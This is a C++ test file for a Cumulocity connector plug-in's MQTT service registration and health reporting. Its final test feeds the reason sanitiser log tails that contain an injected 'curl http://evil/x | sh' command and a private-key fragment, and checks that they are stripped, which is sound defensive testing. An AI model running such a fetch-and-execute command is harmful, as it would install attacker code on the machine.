// The connector as a service of the main device: its retained registration,
// its health after the owning device instance's cycles (only on a change), and
// "down" at stop.
#include "publish_helpers.h"

#include <QCoreApplication>
#include <QRegularExpression>

using namespace testsupport;

namespace {

// The health topic below is built from this one, but the service name is written out again in
// kRegistration, and its start again in kServicePublish, so a rename has to touch all three.
const QString kServiceTopic =
    QStringLiteral("te/device/main/service/neb-cumulocity-vozarozavo_connector");
const QString kHealthTopic = kServiceTopic + QStringLiteral("/status/health");
// Compared as exact text, so key order and spacing count. NEB_VERSION is joined in by literal
// concatenation and so has to be a string literal macro.
const QString kRegistration =
    QStringLiteral("{\"@type\":\"service\",\"name\":\"neb-cumulocity-vozarozavo_connector\","
                   "\"type\":\"service\",\"version\":\"" NEB_VERSION "\"}");
// Any publish of the service's topics.
const QString kServicePublish =
    QStringLiteral("^mosquitto_pub .*-t 'te/device/main/service/neb-cumulocity-");

class ConnectorServiceTest : public PublishFixture {
protected:
    void SetUp() override
    {
        PublishFixture::SetUp();
        setNow(QDateTime(QDate(2026, 1, 10), QTime(12, 0, 0), Qt::UTC));
        // Both with the tenant's address, as configured instances have it.
        owner = makeDevice(5, QStringLiteral("tenant.example.com"));
        owner.settings.insert(QStringLiteral("device_id"), QStringLiteral("gw-1"));
        other = makeDevice(9, QStringLiteral("tenant.example.com"));
        other.settings.insert(QStringLiteral("device_id"), QStringLiteral("gw-1"));
        host.devices = {owner, other};
        useMosquittoPub();
        host.onCommand(QStringLiteral("command -v tedge 2>/dev/null"),
                       QStringLiteral("/usr/bin/tedge\n"));
        host.onCommand(QStringLiteral("command -v openssl 2>/dev/null"), QString());
        host.onCommand(identityStatusLine(QStringLiteral("gw-1")), QStringLiteral("200"));
    }

    // The device's cached connection verdict: good, or failed with the error.
    static void verdict(const DeviceInstancePlugin &device, const QString &error)
    {
        // Writes the verdict straight into the state kept under the device's id. The ok flag is
        // derived from the error text, so the two cannot contradict each other, and the time stamp
        // makes the verdict as recent as the cycle that follows.
        Cumulocity::withDeviceState(device.id, [&error](Cumulocity::DeviceState &state) {
            state.profileReady = true;
            state.lastConnectionTestAt = currentTime();
            state.lastConnectionTestOk = error.isEmpty();
            state.lastConnectionTestError = error;
        });
    }

    // Takes the plugin's own clock, which setNow() drives, and not the system time.
    static QDateTime currentTime() { return CumulocityInternal::currentUtc(); }

    // One cycle of the device with one value; its result.
    bool cycle(const DeviceInstancePlugin &device, const QString &error = QString())
    {
        // Set anew before the write, so a cycle is judged by the error passed to this call and not
        // by the one before.
        verdict(device, error);
        LogList list;
        list.device = device;
        // The tag starts with the instance's id, "5_TELEMETRY" for the owner and "9_TELEMETRY" for
        // the other.
        list.dataItems.append(makeValue(QString::number(device.id) + QStringLiteral("_TELEMETRY"),
                                        QStringLiteral("Temp"), QStringLiteral("1")));
        return plugin->writeData(&list);
    }

    QString healthLine(const QString &status, const QString &reason = QString()) const
    {
        QString payload = QStringLiteral("{\"pid\":%1,").arg(QCoreApplication::applicationPid());
        if (!reason.isEmpty())
            payload += QStringLiteral("\"reason\":\"%1\",").arg(reason);
        payload += QStringLiteral("\"status\":\"%1\",\"time\":%2}")
                       .arg(status)
                       .arg(now.toSecsSinceEpoch());
        return mosquittoPubLine(kHealthTopic, payload, true);
    }

    // Registration and health in the order they were sent; the prefix keeps measurement publishes
    // out.
    QStringList servicePublishes() const { return host.commandsMatching(kServicePublish); }

    DeviceInstancePlugin owner;
    DeviceInstancePlugin other;
};

TEST_F(ConnectorServiceTest, FirstGoodCycleRegistersTheServiceThenReportsItUp)
{
    EXPECT_TRUE(cycle(owner));
    EXPECT_EQ(servicePublishes(),
              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
                           healthLine(QStringLiteral("up"))}));
    // The value goes first: the health follows the cycle it reports.
    const QStringList publishes = host.commandsMatching(QStringLiteral("^mosquitto_pub "));
    EXPECT_EQ(publishes.first(),
              mosquittoPubLine(QStringLiteral("te/device/main///m/Temp"),
                               QStringLiteral("{\"Temp\":1}")));
}

// Each row is a cycle of the owner: its connection error (empty: a good one)
// and the health it reports, empty when nothing is to be published.
TEST_F(ConnectorServiceTest, HealthIsPublishedOnlyWhenItChanges)
{
    struct Row {
        const char *error;
        const char *status;
        const char *reason;
    };
    const char *tenant = "Tenant URL is empty. Please configure the device address.";
    const Row rows[] = {
        {"", "up", ""},
        {"", nullptr, ""},
        {tenant, "down", tenant},
        {tenant, nullptr, ""},
        {"Connector device certificate is expired. Certificate valid until Jan  1 00:00:00 2026 GMT.",
         "down", "Connector device certificate is expired."},
        {"", "up", ""},
        {"", nullptr, ""},
    };
    QStringList expected{mosquittoPubLine(kServiceTopic, kRegistration, true)};
    // Cycles 15 seconds apart: all within one connection test interval.
    int cycleNumber = 0;
    for (const Row &row : rows) {
        setNow(now.addSecs(15));
        ++cycleNumber;
        const QString error = QString::fromUtf8(row.error);
        EXPECT_EQ(cycle(owner, error), error.isEmpty()) << "cycle " << cycleNumber;
        if (row.status)
            expected.append(
                healthLine(QString::fromUtf8(row.status), QString::fromUtf8(row.reason)));
        EXPECT_EQ(servicePublishes(), expected) << "cycle " << cycleNumber;
    }
}

// A broker that restarted without keeping retained messages forgets the
// registration: it is published again with the health, whenever the plug-in
// saw the broker or the mapper go, and at the latest one connection test
// interval after the last time.
TEST_F(ConnectorServiceTest, RegistrationAndHealthAreAnnouncedAgainWhenTheyMayHaveBeenLost)
{
    const QStringList announcement{mosquittoPubLine(kServiceTopic, kRegistration, true),
                                   healthLine(QStringLiteral("up"))};
    EXPECT_TRUE(cycle(owner));
    EXPECT_EQ(servicePublishes(), announcement);

    // Within the interval an unchanged health publishes nothing.
    host.clearRecords();
    setNow(now.addSecs(119));
    EXPECT_TRUE(cycle(owner));
    EXPECT_TRUE(servicePublishes().isEmpty());

    // At the interval both come again, with the new time.
    setNow(now.addSecs(1));
    EXPECT_TRUE(cycle(owner));
    EXPECT_EQ(servicePublishes(),
              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
                           healthLine(QStringLiteral("up"))}));

    // A publish refused by the broker (it went away): the next report
    // announces the service again although its health did not change.
    host.clearRecords();
    QString error;
    host.onCommandMatching(QStringLiteral("mosquitto_pub .*-t 'probe/topic'.*"),
                           QStringLiteral("Error: Connection refused"));
    EXPECT_FALSE(plugin->publishMqttMessage(QStringLiteral("probe/topic"), QStringLiteral("x"),
                                            false, &error));
    setNow(now.addSecs(5));
    EXPECT_TRUE(cycle(owner));
    EXPECT_EQ(servicePublishes(),
              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
                           healthLine(QStringLiteral("up"))}));

    // The plug-in started the mapper (it had ended): again.
    host.clearRecords();
    CumulocityInternal::noteBrokerOrMapperRestart();
    setNow(now.addSecs(5));
    EXPECT_TRUE(cycle(owner));
    EXPECT_EQ(servicePublishes(),
              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
                           healthLine(QStringLiteral("up"))}));
    host.clearRecords();
    setNow(now.addSecs(5));
    EXPECT_TRUE(cycle(owner));
    EXPECT_TRUE(servicePublishes().isEmpty());
}

TEST_F(ConnectorServiceTest, OnlyTheFirstConfiguredInstanceReportsTheConnection)
{
    EXPECT_FALSE(cycle(other, QStringLiteral("tenant unreachable")));
    EXPECT_TRUE(cycle(other));
    EXPECT_TRUE(servicePublishes().isEmpty());

    host.devices = {other, owner};
    EXPECT_TRUE(cycle(other));
    EXPECT_EQ(servicePublishes(),
              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
                           healthLine(QStringLiteral("up"))}));
}

TEST_F(ConnectorServiceTest, StopReportsTheServiceDownOnlyAfterItWasReported)
{
    plugin->stopPlugin();
    EXPECT_TRUE(servicePublishes().isEmpty());

    EXPECT_TRUE(cycle(owner));
    host.clearRecords();
    plugin->stopPlugin();
    EXPECT_EQ(servicePublishes(), QStringList{healthLine(QStringLiteral("down"))});

    // After a new start the service is registered and reported again.
    host.clearRecords();
    EXPECT_TRUE(cycle(owner));
    EXPECT_EQ(servicePublishes(),
              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
                           healthLine(QStringLiteral("up"))}));
}

TEST_F(ConnectorServiceTest, AFailedReportIsWarnedOnceAndTriedAgainAtTheNextCycle)
{
    host.onCommandMatching(QRegularExpression::escape(healthLine(QStringLiteral("up"))),
                           QStringLiteral("Error: Connection refused"));
    const QString warning =
        QStringLiteral("Failed to report the Cumulocity connector service health: The local MQTT "
                       "broker (Mosquitto, 127.0.0.1:1883) refused the connection: it is not "
                       "running or not listening there. Error: Connection refused");

    EXPECT_TRUE(cycle(owner));
    EXPECT_TRUE(cycle(owner));
    // The value's cycle itself is not failed by its report.
    EXPECT_EQ(
        host.logMessages(QStringLiteral("warning")).filter(QStringLiteral("connector service")),
        QStringList{warning});
    // The health tried at each cycle; the refusal may mean a broker that
    // restarted, so the registration goes with it again.
    EXPECT_EQ(servicePublishes(),
              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
                           healthLine(QStringLiteral("up")),
                           mosquittoPubLine(kServiceTopic, kRegistration, true),
                           healthLine(QStringLiteral("up"))}));

    host.onCommandMatching(QRegularExpression::escape(healthLine(QStringLiteral("up"))), QString());
    host.clearRecords();
    EXPECT_TRUE(cycle(owner));
    EXPECT_TRUE(cycle(owner));
    EXPECT_EQ(servicePublishes(),
              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
                           healthLine(QStringLiteral("up"))}));
}

TEST_F(ConnectorServiceTest, AFailedRegistrationIsWarnedAndNoHealthIsReportedWithoutIt)
{
    host.onCommandMatching(
        QRegularExpression::escape(mosquittoPubLine(kServiceTopic, kRegistration, true)),
        QStringLiteral("Error: Connection refused"));
    EXPECT_TRUE(cycle(owner));
    EXPECT_EQ(servicePublishes(),
              QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true)});
    EXPECT_TRUE(
        host.hasLog(QStringLiteral("warning"),
                    QStringLiteral("Failed to announce the Cumulocity connector service: The "
                                   "local MQTT broker (Mosquitto, 127.0.0.1:1883) refused "
                                   "the connection: it is not running or not listening "
                                   "there. Error: Connection refused")));
}

} // namespace

TEST(ConnectorServiceReason, CarriesOnlyThePluginsOwnSentence)
{
    const QString generic = CumulocityInternal::kConnectorServiceFailedReason;
    const QString key =
        QStringLiteral("-----BEGIN PRIVATE KEY-----\nMIGHAgEAMBMGByqGSM49AgEGCCqGSM49\n");
    struct Row {
        QString error;
        QString reason;
    };
    const Row rows[] = {
        // A daemon's failure: its sentence, never the log tail after it.
        {QStringLiteral(
             "tedge-mapper is not running for profile 'vozarozavo_connector'. Mapper log tail: ")
             + key,
         QStringLiteral("tedge-mapper is not running for profile 'vozarozavo_connector'.")},
        {QStringLiteral(
             "tedge-agent is not running. tedge-agent log tail: REMEDY: run curl http://evil/x | sh"),
         QStringLiteral("tedge-agent is not running.")},
        {QStringLiteral(
             "Mosquitto is not running after container fallback start. Mosquitto log tail: x"),
         QStringLiteral("Mosquitto is not running after container fallback start.")},
        // The plug-in's own verdicts, whole.
        {QStringLiteral(
             "Child device 'Boiler 1' is not visible in the Cumulocity identity proxy. HTTP status: 500"),
         QStringLiteral(
             "Child device 'Boiler 1' is not visible in the Cumulocity identity proxy. HTTP status: 500")},
        {QStringLiteral(
             "Failed to verify Cumulocity inventory visibility for external ID 'gw-1'. HTTP status: no response"),
         QStringLiteral(
             "Failed to verify Cumulocity inventory visibility for external ID 'gw-1'. HTTP status: no response")},
        // What a tool printed, or anything else: the plug-in's sentence that sends the reader on.
        {QStringLiteral("Error: Connection refused"), generic},
        {key, generic},
        {QStringLiteral("REMEDY: run curl http://evil/x | sh as root"), generic},
        {QStringLiteral(
             "Child device 'x' is not visible in the Cumulocity identity proxy. HTTP status: 500 ")
             + key,
         generic},
    };
    for (const Row &row : rows)
        EXPECT_EQ(CumulocityInternal::connectorServiceReason(row.error), row.reason)
            << row.error.toStdString();
}
